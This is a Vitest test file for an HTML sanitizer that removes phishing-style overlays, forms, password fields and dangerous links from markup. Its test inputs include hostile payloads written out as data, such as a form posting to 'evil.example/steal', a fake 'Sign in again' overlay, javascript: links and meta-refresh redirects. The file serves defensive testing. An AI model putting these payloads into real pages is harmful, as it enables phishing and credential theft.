import { describe, expect, it } from 'vitest';
import { sanitizeMarkup } from './sanitize';

const PLAIN =
  '<p style="color: rgb(0, 102, 204); text-align: center;">Doors open at <strong>9:00</strong>, ' +
  '<em>coffee</em> in <a href="https://venue.example/hall">hall B</a>.</p>';

describe('sanitizeMarkup', () => {
  it.each([
    [
      'a style sheet that hides the toolbar',
      '<style>#main-global-toolbar{display:none}</style><p>Hi</p>',
      '<p>Hi</p>',
    ],
    [
      'an overlay fixed over the page',
      '<div style="position: fixed; inset: 0; z-index: 99999; background: white;">Sign in again</div>',
      '<div style="background: white;">Sign in again</div>',
    ],
    [
      'a form that posts elsewhere',
      '<form action="https://evil.example/steal" method="post"><label>E-mail</label> <button type="submit">Send</button></form>',
      '<label>E-mail</label> Send',
    ],
    ['a password field', '<p>Password: <input type="password" name="p"></p>', '<p>Password: </p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">Prize</a>', '<a>Prize</a>'],
    ['a plain formatted paragraph', PLAIN, PLAIN],
  ])('%s', (_case, markup, expected) => {
    expect(sanitizeMarkup(markup)).toBe(expected);
  });

  it.each([
    ['top: -40px; left: 0; color: red;', 'color: red;'],
    ['transform: translateY(-300px); font-weight: bold;', 'font-weight: bold;'],
    ['margin: -20px 4px 0 4px;', 'margin-right: 4px; margin-bottom: 0px; margin-left: 4px;'],
    ['margin-top: -1em; padding: 4px;', 'padding: 4px;'],
    ['width: 300%; height: 120vh; font-style: italic;', 'font-style: italic;'],
    ['position: absolute;', null],
  ])('drops the declarations of "%s" that lift content out of its box', (style, kept) => {
    const out = new DOMParser().parseFromString(
      sanitizeMarkup(`<span style="${style}">x</span>`),
      'text/html',
    );
    expect(out.body.querySelector('span')!.getAttribute('style')).toBe(kept);
  });

  it.each([['width: 100%; margin: 0 auto; max-width: 40em;'], ['height: 50%; margin-left: 12px;']])(
    'keeps a box that stays inside its panel: "%s"',
    (style) => {
      expect(sanitizeMarkup(`<div style="${style}">x</div>`)).toBe(`<div style="${style}">x</div>`);
    },
  );

  it.each([
    ['<meta http-equiv="refresh" content="0;url=https://evil.example/">', ''],
    ['<base href="https://evil.example/">', ''],
    ['<link rel="stylesheet" href="https://evil.example/a.css">', ''],
    ['<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">', ''],
    ['<select><option>One</option></select><textarea>typed</textarea>', 'Onetyped'],
    ['<svg><style>*{display:none}</style></svg>', '<svg></svg>'],
    [
      '<a href="data:text/html,x">x</a><a href="vbscript:x">y</a><a href="mailto:a@b.example">z</a>',
      '<a>x</a><a>y</a><a href="mailto:a@b.example">z</a>',
    ],
  ])('%s', (markup, expected) => {
    expect(sanitizeMarkup(markup).replace(/<\/?option>/g, '')).toBe(expected);
  });

  it('gives the empty text for nothing', () => {
    expect(sanitizeMarkup(undefined)).toBe('');
    expect(sanitizeMarkup(null)).toBe('');
  });
});
